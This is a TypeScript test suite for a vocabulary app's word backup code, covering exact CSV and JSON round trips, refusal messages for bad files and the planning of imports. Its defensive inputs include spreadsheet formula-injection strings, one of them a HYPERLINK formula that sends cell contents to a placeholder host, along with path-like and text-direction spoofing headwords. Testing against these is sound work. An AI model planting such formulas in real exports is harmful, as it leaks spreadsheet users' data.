import { default_w } from 'ts-fsrs';
import { scheduleToMap, type FittedModel } from '../models/review';
import { Word } from '../models/word_model';
import { joinItems, parseCsv, planImport, readWordFile, splitItems, wordsToCsv, wordsToJson, wordsToWrite } from './word_backup';
import { headwordProblem } from './word_repository';

/**
 * Lists that are not given become empty, and the rest follow in the order the `Word` constructor
 * takes them.
 */
const word = (headword: string, meanings: string[] = [], rest: Partial<Record<'sentences' | 'synonyms' | 'antonyms' | 'tenses', string[]>> = {}) =>
  new Word(headword, meanings, rest.sentences ?? [], rest.synonyms ?? [], rest.antonyms ?? [], rest.tenses ?? []);

/**
 * Narrows the result to its successful form, and puts the refusal's message in the error so that a
 * failing round trip says why.
 */
function read(text: string) {
  const result = readWordFile(text);
  if (!result.ok) throw new Error(`unexpected refusal: ${result.message}`);
  return result;
}

const maps = (words: readonly Word[]) => words.map((w) => w.toMap());

// Texts that break naive writers and readers: separators, quotes, line breaks, escapes, other scripts.
const tricky: Array<[string, Word]> = [
  ['commas and quotes', word('say "hi", then', ['a, b', '"quoted"', 'end"'], { sentences: ['He said, "Run!"'] })],
  ['line breaks of every kind', word('multi', ['line one\nline two', 'crlf\r\nhere', 'cr\ronly'])],
  ['pipes and backslashes inside items', word('a|b', ['x | y', 'back\\slash', 'trailing\\', '|', '\\|'], { synonyms: [' padded ', '  '] })],
  ['non-Latin text and emoji', word('日本語', ['にほんご', 'язык'], { synonyms: ['עברית'], tenses: ['😀 smile'] })],
  ['empty lists and a headword with spaces', word(' run ', ['move fast'])],
  ['an empty item among others', word('gap', ['', 'second', ''])],
  ['a tab and a semicolon', word('tab\there', ['semi;colon'])],
];

describe('export formats', () => {
  it.each(tricky)('JSON keeps %s exactly', (_name, original) => {
    const back = read(wordsToJson([original]));
    expect(back.format).toBe('json');
    expect(maps(back.words)).toEqual(maps([original]));
  });

  // Escaping matters most for items such as `trailing\`: written as `trailing\\`, its last
  // backslash cannot escape the separator that follows. The list with empty items becomes " |
  // second | " and still splits into three, because one space is dropped on each side of a pipe.
  it.each(tricky)('CSV keeps %s exactly', (_name, original) => {
    const back = read(wordsToCsv([original]));
    expect(back.format).toBe('csv');
    expect(maps(back.words)).toEqual(maps([original]));
  });

  it('writes JSON with a format marker and the six fields in order, and CSV with a header and one row per word', () => {
    const words = [word('run', ['move fast'], { tenses: ['ran', 'run'] }), word('a, b', ['x'])];
    const json = JSON.parse(wordsToJson(words, new Date('2026-01-02T03:04:05Z'))) as Record<string, unknown>;
    expect(json).toEqual({ format: 'quillsprout-words', version: 2, exportedAt: '2026-01-02T03:04:05.000Z', words: maps(words) });
    expect(Object.keys((json.words as object[])[0]!)).toEqual(['word', 'meanings', 'sentences', 'synonyms', 'antonyms', 'tenses']);
    expect(wordsToCsv(words)).toBe('word,meanings,sentences,synonyms,antonyms,tenses,ipa\r\nrun,move fast,,,,ran | run,\r\n"a, b",x,,,,,\r\n');
  });

  it.each([
    [[], ''],
    [['one'], 'one'],
    [['a', 'b'], 'a | b'],
    [['x|y'], 'x\\|y'],
    [['c:\\dir'], 'c:\\\\dir'],
  ])('joins %j as %j and splits it back', (items, cell) => {
    expect(joinItems(items)).toBe(cell);
    // Cells without a backslash are split at the pipes directly; the last two rows contain one and
    // so go through the character-by-character path.
    expect(splitItems(cell)).toEqual(items);
  });

  // Every formula trigger, in the headword and in a list's first item, with and without quotes already in front.
  it.each(['=1+1', '+1', '-1', '@SUM(A1)', '\tcmd', '\rcmd', "'=1+1", "''@x", '=HYPERLINK("http://x/?"&A1,"c")'])(
    'writes %j so no spreadsheet runs it, and reads it back exactly',
    (text) => {
      const original = word(text, [text, 'plain'], { synonyms: [text] });
      const csv = wordsToCsv([original]);
      // `parseCsv` undoes the CSV quoting but not the added apostrophe, so these are the cells as
      // a spreadsheet would see them. Row 0 is the header; cells 0, 1 and 3 are the headword,
      // meanings and synonyms that hold the text.
      const cells = parseCsv(csv)[1]!;
      for (const cell of [cells[0]!, cells[1]!, cells[3]!]) expect(cell.startsWith("'")).toBe(true);
      // Only one apostrophe comes off in reading: "'=1+1" is written as "''=1+1" and returns with
      // the one it had.
      expect(maps(read(csv).words)).toEqual(maps([original]));
    },
  );

  it("leaves cells without a trigger as they are, a leading ' included", () => {
    const original = word("'quoted", ["it's", "'"], { synonyms: ['a=b', 'x-y'] });
    expect(wordsToCsv([original])).toBe("word,meanings,sentences,synonyms,antonyms,tenses,ipa\r\n'quoted,it's | ',,a=b | x-y,,,\r\n");
    expect(maps(read(wordsToCsv([original])).words)).toEqual(maps([original]));
  });

  it('reads lists typed by hand with or without spaces around the pipes', () => {
    // One space on each side of a pipe belongs to the separator; the second space before "c"
    // belongs to the item and stays.
    expect(splitItems('a|b |  c')).toEqual(['a', 'b', ' c']);
  });

  it('carries a pronunciation in both formats, as the last CSV column; a word without one has no such field', () => {
    const said = new Word('mitigate', ['lessen'], [], [], [], ['mitigated'], 'ˈmɪtəˌɡeɪt');
    const plain = word('run', ['move fast']);
    expect(Object.keys(said.toMap())).toEqual(['word', 'meanings', 'sentences', 'synonyms', 'antonyms', 'tenses', 'ipa']);
    expect(Object.keys(plain.toMap())).not.toContain('ipa');
    expect(wordsToCsv([said, plain])).toBe('word,meanings,sentences,synonyms,antonyms,tenses,ipa\r\nmitigate,lessen,,,,mitigated,ˈmɪtəˌɡeɪt\r\nrun,move fast,,,,,\r\n');
    for (const text of [wordsToJson([said, plain]), wordsToCsv([said, plain])]) {
      const back = read(text).words;
      expect(maps(back)).toEqual(maps([said, plain]));
      expect(back[0]!.ipa).toBe('ˈmɪtəˌɡeɪt');
      expect(back[1]!.ipa).toBeUndefined();
    }
  });

  it('reads files made before the pronunciation unchanged: a CSV of six columns, a backup without "ipa"', () => {
    const csv = 'word,meanings,sentences,synonyms,antonyms,tenses\r\nrun,move fast,,sprint,,ran | run\r\n';
    expect(maps(read(csv).words)).toEqual(maps([word('run', ['move fast'], { synonyms: ['sprint'], tenses: ['ran', 'run'] })]));
    const json = '{"format":"quillsprout-words","version":2,"exportedAt":"2026-01-02T03:04:05.000Z","words":[{"word":"run","meanings":["move fast"],"sentences":[],"synonyms":[],"antonyms":[],"tenses":[]}]}';
    expect(read(json).words.map((w) => w.toMap())).toEqual([{ word: 'run', meanings: ['move fast'], sentences: [], synonyms: [], antonyms: [], tenses: [] }]);
  });

  it('round-trips many words in both formats', () => {
    const words = Array.from({ length: 300 }, (_, i) => word(`w${i}`, [`meaning ${i}, with "quotes"`], { sentences: [`line\n${i}`] }));
    expect(maps(read(wordsToJson(words)).words)).toEqual(maps(words));
    expect(maps(read(wordsToCsv(words)).words)).toEqual(maps(words));
  });
});

describe('reading files', () => {
  // All four texts must give the same two words. In the tab row the first line has one tab and no
  // comma, so tab becomes the delimiter and the unquoted "clear, easy" remains one cell.
  it.each([
    ['a header', 'Front,Back\nephemeral,lasting a short time\nlucid,"clear, easy"\n'],
    ['no header', 'ephemeral,lasting a short time\r\nlucid,"clear, easy"'],
    ['tabs and padding', 'word\tdefinition\n ephemeral \t lasting a short time \nlucid\tclear, easy\n\n'],
    ['a byte-order mark', '\uFEFFephemeral,lasting a short time\nlucid,"clear, easy"\n'],
  ])('reads a two-column flash-card CSV with %s', (_name, text) => {
    const result = read(text);
    expect(result.format).toBe('two-column');
    expect(maps(result.words)).toEqual(maps([word('ephemeral', ['lasting a short time']), word('lucid', ['clear, easy'])]));
  });

  it.each([
    // A lone backslash at a cell's end escapes nothing and stays.
    ['a trailing backslash in a list', 'word,meanings,sentences,synonyms,antonyms,tenses\nrun,go\\,,a | b\\,,\n', [word('run', ['go\\'], { synonyms: ['a', 'b\\'] })]],
    // As many tabs as commas on the first line: commas.
    ['a tie between tabs and commas', 'say\thi,hello\n', [word('say\thi', ['hello'])]],
    ['commas in quotes, which do not count', '"a, b"\tc\nd\te\n', [word('a, b', ['c']), word('d', ['e'])]],
  ])('reads a CSV with %s', (_name, text, words) => {
    expect(maps(read(text).words)).toEqual(maps(words));
  });

  it('reads an empty meaning cell as no meaning, and a bare JSON list of words', () => {
    // The comma makes this a row of two cells, the second empty; without it the row would be
    // refused for having one column.
    expect(maps(read('lonely,\n').words)).toEqual(maps([word('lonely')]));
    expect(maps(read('[{"word":"run","meanings":["go"]}]').words)).toEqual(maps([word('run', ['go'])]));
  });

  it.each([
    ['', 'The file is empty.'],
    [' \n\r\n', 'The file is empty.'],
    ['\u0089PNG\r\n\u001a\n\u0000\u0000\u0000', 'This is not a JSON or CSV file.'],
    ['{"words": [', 'The file is not valid JSON.'],
    ['{"name": "something else"}', 'This JSON file is not a word backup.'],
    ['{"format": "quillsprout-words", "version": 3, "words": []}', 'This backup comes from a newer version of the app; update the app to import it.'],
    ['[{"word": "run", "meanings": "go"}]', 'Entry 1 is not a word: "meanings" is not a list of texts.'],
    ['[{"word": "run"}, 7]', 'Entry 2 is not a word.'],
    ['just one column\nper line\n', 'Row 1 has 1 column; expected 2 (word, meaning), or those of an exported CSV.'],
    ['a,b\nc,d,e\n', 'Row 2 has 3 columns; expected 2 (word, meaning), or those of an exported CSV.'],
    ['word,meanings,sentences,synonyms,antonyms,tenses\nrun,go\n', 'Row 2 has 2 columns; expected 6 (word, meanings, sentences, synonyms, antonyms, tenses).'],
    ['word,meanings,sentences,synonyms,antonyms,tenses,ipa\nrun,go,,,,,rʌn,x\n', 'Row 2 has 8 columns; expected 7 (word, meanings, sentences, synonyms, antonyms, tenses, ipa).'],
    ['[{"word": "run", "ipa": 7}]', 'Entry 1 is not a word: "ipa" is not a text.'],
    ['run,"never closed\n', 'A quoted cell that starts on line 1 is never closed.'],
    // The line counts the breaks inside earlier quoted cells, whatever their line ends; a row is a record.
    ['a,"x\ny"\nb,"never closed\n', 'A quoted cell that starts on line 3 is never closed.'],
    ['a,"x\r\ny"\r\nb,"never closed\r\n', 'A quoted cell that starts on line 3 is never closed.'],
    ['a,"x\ry"\rb,"never closed\r', 'A quoted cell that starts on line 3 is never closed.'],
    ['a,"x\ny"\nb,c,d\n', 'Row 2 has 3 columns; expected 2 (word, meaning), or those of an exported CSV.'],
  ])('refuses %j with a message', (text, message) => {
    expect(readWordFile(text)).toEqual({ ok: false, message });
  });

  it('parses RFC 4180 rows: doubled quotes, line breaks in quotes, an empty last cell', () => {
    // The comma just before the first line end opens a last, empty cell, and the CRLF inside the
    // quotes stays in its cell instead of ending the row.
    expect(parseCsv('a,"b ""c""",\r\n"x\r\ny",z')).toEqual([['a', 'b "c"', ''], ['x\r\ny', 'z']]);
  });
});

describe('planning an import', () => {
  const stored = new Set(['run', 'lucid']);
  // The long entries sit just past their limits: 101 characters against 100, and 51 meanings
  // against 50. "Run" differs from the stored "run" only in case and counts as a new headword.
  const file = [
    word('run', ['new meaning']),
    word('fresh', ['one']),
    word('calm', ['still']),
    word('a/b'),
    word(''),
    word('..'),
    word('__init__'),
    word('x'.repeat(1501)),
    word('y'.repeat(101)),
    word('many', Array.from({ length: 51 }, (_, i) => `m${i}`)),
    word('ltr\u202eevil\u200btxt', ['spoof']),
    word('fresh', ['two']),
    word('Run'),
  ];
  // Built once while the tests are being collected; the planner only sorts, so both tests below
  // can read the same result.
  const plan = planImport(file, stored, headwordProblem);

  it('sorts the words into new, already stored and refused, the last of a repeated headword counting', () => {
    // The repeated word takes its last row's place as well as its content: after "calm", not before it.
    expect(plan.fresh.map((w) => [w.word, w.meanings])).toEqual([
      ['calm', ['still']],
      ['fresh', ['two']],
      ['Run', []],
    ]);
    expect(plan.existing.map((w) => w.word)).toEqual(['run']);
    // Only "fresh" comes twice among the accepted words; a refused word is set aside before
    // repeats are counted.
    expect(plan.repeated).toBe(1);
    // Refusals keep the file's order. Eight characters are enough to tell them apart without
    // spelling out the 1501-character word.
    expect(plan.refused.map((r) => r.word.slice(0, 8))).toEqual(['a/b', '', '..', '__init__', 'xxxxxxxx', 'yyyyyyyy', 'many', 'ltr\u202eevil']);
    expect(plan.refused[0]!.reason).toBe('a word cannot contain "/"');
    // The database's size limits refuse as well, so nothing is sent that the rules would turn away.
    expect(plan.refused.slice(5).map((r) => r.reason)).toEqual([
      'The word is too long (at most 100 characters).',
      'A list can hold at most 50 entries.',
      'The word cannot contain control, text-direction or invisible characters.',
    ]);
  });

  it.each([
    ['skip', ['calm', 'fresh', 'Run']],
    ['replace', ['calm', 'fresh', 'Run', 'run']],
  ] as const)('writes for "%s" exactly %j', (choice, headwords) => {
    // Replacing adds the stored headwords after the new ones, so "run" comes last although it is
    // first in the file.
    expect(wordsToWrite(plan, choice).map((w) => w.word)).toEqual(headwords);
  });
});

describe('schedules in a JSON backup', () => {
  const schedule = {
    headword: 'run',
    due: Date.UTC(2026, 2, 13),
    stability: 2.3,
    difficulty: 2.1,
    state: 2 as const,
    scheduledDays: 3,
    reps: 1,
    lapses: 0,
    lastReview: Date.UTC(2026, 2, 10),
  };
  const words = [new Word('run', ['to move fast'], [], [], [], []), new Word('walk', ['to move slowly'], [], [], [], [])];

  it('carries a word’s schedule there and back; a word without one stays new', () => {
    const text = wordsToJson(words, new Date(0), new Map([['run', schedule]]));
    // This local `read` hides the helper above and keeps the raw result, as `ok` is part of what
    // is checked.
    const read = readWordFile(text);
    // The schedule is written inside its word's entry, and its headword is taken from that word
    // again on reading.
    expect(read).toMatchObject({ ok: true, words, schedules: [schedule] });
    // The key must be absent, not null: the reader tries to parse any `schedule` that is not
    // undefined.
    expect((JSON.parse(text) as { words: Record<string, unknown>[] }).words[1]).not.toHaveProperty('schedule');
  });

  it.each([
    ['a version 1 file', { format: 'quillsprout-words', version: 1, words: [words[0]!.toMap()] }],
    ['a schedule of another shape', { format: 'quillsprout-words', version: 2, words: [{ ...words[0]!.toMap(), schedule: { due: 'soon' } }] }],
    ['a schedule last reviewed after its due date', { format: 'quillsprout-words', version: 2, words: [{ ...words[0]!.toMap(), schedule: { ...scheduleToMap(schedule), lastReview: schedule.due + 1 } }] }],
    ['a schedule last reviewed in the future', { format: 'quillsprout-words', version: 2, words: [{ ...words[0]!.toMap(), schedule: { ...scheduleToMap(schedule), lastReview: Date.UTC(2200, 0, 1), due: Date.UTC(2200, 0, 2) } }] }],
  ])('imports the words of %s without schedules', (_case, file) => {
    expect(readWordFile(JSON.stringify(file), Date.UTC(2026, 2, 11))).toMatchObject({ ok: true, words: [words[0]], schedules: [] });
  });

  // Rows of one headword, with or without a schedule (the due date tells them apart); the last row counts whole.
  it.each<[string, (number | null)[], number | null]>([
    ['the last row has none', [Date.UTC(2026, 2, 13), null], null],
    ['only an earlier row has none', [null, Date.UTC(2026, 2, 14)], Date.UTC(2026, 2, 14)],
    ['both have one', [Date.UTC(2026, 2, 13), Date.UTC(2026, 2, 15)], Date.UTC(2026, 2, 15)],
  ])('takes word and schedule of a repeated headword from its last row when %s', (_case, dues, kept) => {
    const rows = dues.map((due, i) => ({ ...new Word('run', [`meaning ${i}`], [], [], [], []).toMap(), ...(due === null ? {} : { schedule: scheduleToMap({ ...schedule, due }) }) }));
    const read = readWordFile(JSON.stringify({ format: 'quillsprout-words', version: 2, words: rows }), Date.UTC(2026, 2, 11));
    if (!read.ok) throw new Error(read.message);
    expect(read.words.at(-1)?.meanings).toEqual([`meaning ${dues.length - 1}`]);
    expect(read.schedules.map((s) => s.due)).toEqual(kept === null ? [] : [kept]);
  });
});

describe('the fitted model in a JSON backup', () => {
  const model: FittedModel = { weights: default_w.map((w) => Math.fround(w * 0.8)), fittedAt: Date.UTC(2026, 2, 10), answers: 812, defaultLoss: 0.53, fittedLoss: 0.5 };
  const words = [new Word('run', ['to move fast'], [], [], [], [])];

  it('carries the model there and back beside the words', () => {
    const text = wordsToJson(words, new Date(0), new Map(), model);
    expect(readWordFile(text)).toMatchObject({ ok: true, words, model });
    // Without a model the file is the one older apps wrote.
    expect(JSON.parse(wordsToJson(words, new Date(0)))).not.toHaveProperty('memoryModel');
  });

  it.each([
    ['a version 1 file', { format: 'quillsprout-words', version: 1, words: [words[0]!.toMap()] }],
    ['a version 2 file without a model', { format: 'quillsprout-words', version: 2, words: [words[0]!.toMap()] }],
    ['weights of another length', { format: 'quillsprout-words', version: 2, words: [words[0]!.toMap()], memoryModel: { ...model, weights: [1, 2, 3] } }],
    ['a weight that is not a number', { format: 'quillsprout-words', version: 2, words: [words[0]!.toMap()], memoryModel: { ...model, weights: [...model.weights.slice(1), 'x'] } }],
    ['a field of its own', { format: 'quillsprout-words', version: 2, words: [words[0]!.toMap()], memoryModel: { ...model, note: 'hand-made' } }],
  ])('imports the words of %s with the default model', (_case, file) => {
    expect(readWordFile(JSON.stringify(file))).toMatchObject({ ok: true, words: [words[0]], model: null });
  });
});

describe('translations of the meanings in a backup', () => {
  const plain = word('lucid', ['clear']);
  const translated = new Word('amble', ['walk slowly', 'a leisurely walk'], [], [], [], [], undefined, { es: ['pasear', ''], ar: ['يتمشّى', 'نزهة'] });

  it('travel in JSON and in an extra CSV column, and come back exactly', () => {
    for (const text of [wordsToJson([translated, plain]), wordsToCsv([translated, plain])]) {
      expect(maps(read(text).words)).toEqual(maps([translated, plain]));
    }
    expect(wordsToCsv([translated, plain]).split('\r\n')[0]).toBe('word,meanings,sentences,synonyms,antonyms,tenses,ipa,translations');
  });

  it('leave files without them as they were, and such files import as before', () => {
    expect(wordsToCsv([plain]).split('\r\n')[0]).toBe('word,meanings,sentences,synonyms,antonyms,tenses,ipa');
    expect(JSON.parse(wordsToJson([plain])).words[0]).not.toHaveProperty('translations');
    const older = '{"format":"quillsprout-words","version":1,"exportedAt":"2026-01-01T00:00:00.000Z","words":[{"word":"lucid","meanings":["clear"],"sentences":[],"synonyms":[],"antonyms":[],"tenses":[]}]}';
    expect(maps(read(older).words)).toEqual(maps([plain]));
    expect(read(older).words[0]!.translations).toBeUndefined();
  });

  it('refuse a translations cell that cannot be read, naming its row', () => {
    const csv = 'word,meanings,sentences,synonyms,antonyms,tenses,ipa,translations\r\namble,walk slowly,,,,,,"{""es"": 3}"\r\n';
    expect(() => read(csv)).toThrow('Row 2 has translations that cannot be read.');
  });
});

describe('when a word was added, in a backup', () => {
  const T = Date.UTC(2026, 2, 10, 11, 30, 15, 123);
  const older = word('lucid', ['clear']);
  const timed = new Word('amble', ['walk slowly'], [], [], [], [], 'ˈæmbəl', { es: ['pasear'] }, T);

  it('travels in JSON and in a last CSV column, exactly; a word without one stays without', () => {
    for (const text of [wordsToJson([timed, older]), wordsToCsv([timed, older])]) {
      const words = read(text).words;
      expect(words.map((w) => w.addedAt)).toEqual([T, undefined]);
      expect(maps(words)).toEqual(maps([timed, older]));
    }
    const csv = wordsToCsv([timed, older]).split('\r\n');
    expect(csv[0]).toBe('word,meanings,sentences,synonyms,antonyms,tenses,ipa,translations,addedAt');
    expect(csv[1]).toMatch(/,2026-03-10T11:30:15\.123Z$/);
    expect(csv[2]).toMatch(/,$/);
  });

  it.each([
    ['a file of before', 'word,meanings,sentences,synonyms,antonyms,tenses,ipa\r\nlucid,clear,,,,,\r\n', undefined],
    ['the column without translations', 'word,meanings,sentences,synonyms,antonyms,tenses,ipa,addedAt\r\nlucid,clear,,,,,,2026-03-10T11:30:15.123Z\r\n', T],
    ['milliseconds typed as a number', 'word,meanings,sentences,synonyms,antonyms,tenses,ipa,addedAt\r\nlucid,clear,,,,,,' + T + '\r\n', T],
    ['an empty cell', 'word,meanings,sentences,synonyms,antonyms,tenses,ipa,addedAt\r\nlucid,clear,,,,,,\r\n', undefined],
    ['a JSON backup of before', '{"format":"quillsprout-words","version":2,"words":[{"word":"lucid","meanings":["clear"],"sentences":[],"synonyms":[],"antonyms":[],"tenses":[]}]}', undefined],
  ])('reads %s', (_case, text, addedAt) => {
    const [only] = read(text).words;
    expect(only?.word).toBe('lucid');
    expect(only?.addedAt).toBe(addedAt);
    if (addedAt === undefined) expect(only?.toMap()).not.toHaveProperty('addedAt');
  });

  it.each([
    ['CSV', 'word,meanings,sentences,synonyms,antonyms,tenses,ipa,addedAt\r\nlucid,clear,,,,,,last tuesday\r\n', 'Row 2 has a time added that cannot be read: "last tuesday".'],
    ['CSV', 'word,meanings,sentences,synonyms,antonyms,tenses,ipa,addedAt\r\nlucid,clear,,,,,,1800-01-01\r\n', 'Row 2 has a time added that cannot be read: "1800-01-01".'],
    ['JSON', '{"format":"quillsprout-words","version":2,"words":[{"word":"lucid","meanings":[],"sentences":[],"synonyms":[],"antonyms":[],"tenses":[],"addedAt":"soon"}]}', 'Entry 1 is not a word: "addedAt" is not a time.'],
  ])('refuses a time that cannot be one in %s, naming where', (_format, text, message) => {
    expect(readWordFile(text)).toEqual({ ok: false, message });
  });
});
